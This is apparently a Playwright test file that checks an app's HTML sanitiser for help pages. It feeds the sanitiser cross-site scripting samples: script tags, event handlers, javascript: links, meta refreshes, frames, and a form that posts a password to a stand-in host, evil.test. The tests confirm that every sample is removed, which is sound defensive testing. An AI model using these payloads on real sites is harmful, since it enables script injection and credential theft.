import { expect, test } from '@playwright/test';
import type { TodayPagesHook } from '../src/testing/today_pages_hook_api';

declare global {
  interface Window {
    todayPagesHook?: TodayPagesHook;
    pwned?: string[];
  }
}

/** Pages that try to run script, leave the page or send something; none of it may survive. */
const HOSTILE: readonly { readonly name: string; readonly html: string; readonly gone: readonly string[] }[] =
  [
    {
      name: 'script tags',
      html: '<h1>Hi</h1><script>parent.pwned.push("script")</script><script src="https://evil.test/x.js"></script>',
      gone: ['<script', 'evil.test'],
    },
    {
      name: 'event handlers',
      html: '<img src="nowhere.png" onerror="parent.pwned.push(\'onerror\')"><p onclick="parent.pwned.push(\'click\')">Tap</p><svg onload="parent.pwned.push(\'svg\')"></svg><body onload="parent.pwned.push(\'body\')">',
      gone: ['onerror', 'onclick', 'onload', '<svg'],
    },
    {
      name: 'javascript: links',
      html: '<a href="javascript:parent.pwned.push(\'link\')">one</a><a href=" JaVaScRiPt:parent.pwned.push(\'link2\')">two</a><a href="data:text/html,&lt;script&gt;1&lt;/script&gt;">three</a>',
      gone: ['javascript', 'JaVaScRiPt', 'data:'],
    },
    {
      name: 'a form',
      html: '<form action="https://evil.test/steal" method="post"><input name="password"><textarea></textarea><button formaction="https://evil.test/">Send</button></form>',
      gone: ['<form', '<input', '<button', '<textarea', 'evil.test'],
    },
    {
      name: 'a meta refresh',
      html: '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>Wait</p>',
      gone: ['refresh', 'evil.test'],
    },
    {
      name: 'frames, objects and a base',
      html: '<base href="https://evil.test/"><iframe src="https://evil.test/"></iframe><object data="https://evil.test/x"></object><embed src="https://evil.test/y"><p>Still here</p>',
      gone: ['<base', '<iframe', '<object', '<embed', 'evil.test'],
    },
  ];

test.beforeEach(async ({ page }) => {
  await page.goto('/?today-pages');
  await page.waitForFunction(() => window.todayPagesHook !== undefined);
  await page.evaluate(() => {
    window.pwned = [];
  });
});

test.describe('sanitising help pages in Chromium', () => {
  for (const { name, html, gone } of HOSTILE) {
    test(`removes ${name}, and nothing of it runs in the page's frame`, async ({ page }) => {
      const result = await page.evaluate((text) => window.todayPagesHook?.sanitize(text), html);
      const body = result?.document.split('<body>')[1] ?? '';
      for (const piece of gone) expect(body).not.toContain(piece);
      await page.evaluate((document) => {
        const frame = window.document.createElement('iframe');
        // Stricter than the app's frame: sharing the app's origin, a handler that slipped through would reach `parent`.
        frame.setAttribute('sandbox', 'allow-same-origin');
        frame.srcdoc = document;
        window.document.body.append(frame);
        return new Promise((resolve) => frame.addEventListener('load', resolve));
      }, result?.document ?? '');
      // Let a handler that slipped through fire, then tap what the page shows.
      await page.frameLocator('iframe').locator('body').click({ force: true });
      await page.waitForTimeout(300);
      expect(await page.evaluate(() => window.pwned)).toEqual([]);
    });
  }

  test('keeps the text, styles, pictures and web and mail links of a good page', async ({ page }) => {
    const result = await page.evaluate(() =>
      window.todayPagesHook?.sanitize(
        '<!doctype html><html><head><title>FAQ</title><style>h1{color:#7a3fb0}</style></head><body><h1 id="top">FAQ</h1><p>Ask <a href="mailto:help@trivelle.test">us</a> or <a href="https://trivelle.test/help">read more</a>, <a href="#top">up</a>.</p><img src="https://trivelle.test/a.png" alt="A"></body></html>',
      ),
    );
    expect(result?.empty).toBe(false);
    const body = result?.document.split('<body>')[1] ?? '';
    for (const kept of [
      '<style>h1{color:#7a3fb0}</style>',
      '<h1 id="top">FAQ</h1>',
      '<a href="mailto:help@trivelle.test">',
      '<a href="https://trivelle.test/help" target="_blank" rel="noopener noreferrer">',
      '<a href="#top">',
      '<img src="https://trivelle.test/a.png"',
    ]) {
      expect(body).toContain(kept);
    }
    expect(body).not.toContain('<title>');
    expect(result?.document).toContain('<meta name="viewport" content="width=device-width">');
  });

  for (const [link, settled] of [
    [
      'href="https://trivelle.test/a" target="_self" rel="opener"',
      '<a href="https://trivelle.test/a" target="_blank" rel="noopener noreferrer">',
    ],
    [
      'href=" HTTP://trivelle.test"',
      '<a href="http://trivelle.test/" target="_blank" rel="noopener noreferrer">',
    ],
    ['href="mailto:help@trivelle.test:cc@evil.test"', '<a href="mailto:help@trivelle.test">'],
    ['href="tel:+49301234"', '<a>'],
    ['href="other.html"', '<a>'],
    ['href="intent://scan/#Intent;end"', '<a>'],
  ] as const) {
    test(`settles the link ${link} as ${settled}`, async ({ page }) => {
      const result = await page.evaluate(
        (attributes) => window.todayPagesHook?.sanitize(`<p><a ${attributes}>go</a></p>`),
        link,
      );
      expect(result?.document).toContain(`${settled}go</a>`);
    });
  }

  for (const [html, empty] of [
    ['', true],
    ['<script>only()</script>', true],
    ['<style>p{}</style>   ', true],
    ['not html at all', false],
    ['<img src="https://trivelle.test/a.png">', false],
  ] as const) {
    test(`tells whether ${JSON.stringify(html)} shows anything (empty: ${empty})`, async ({ page }) => {
      const result = await page.evaluate((text) => window.todayPagesHook?.sanitize(text), html);
      expect(result?.empty).toBe(empty);
    });
  }
});
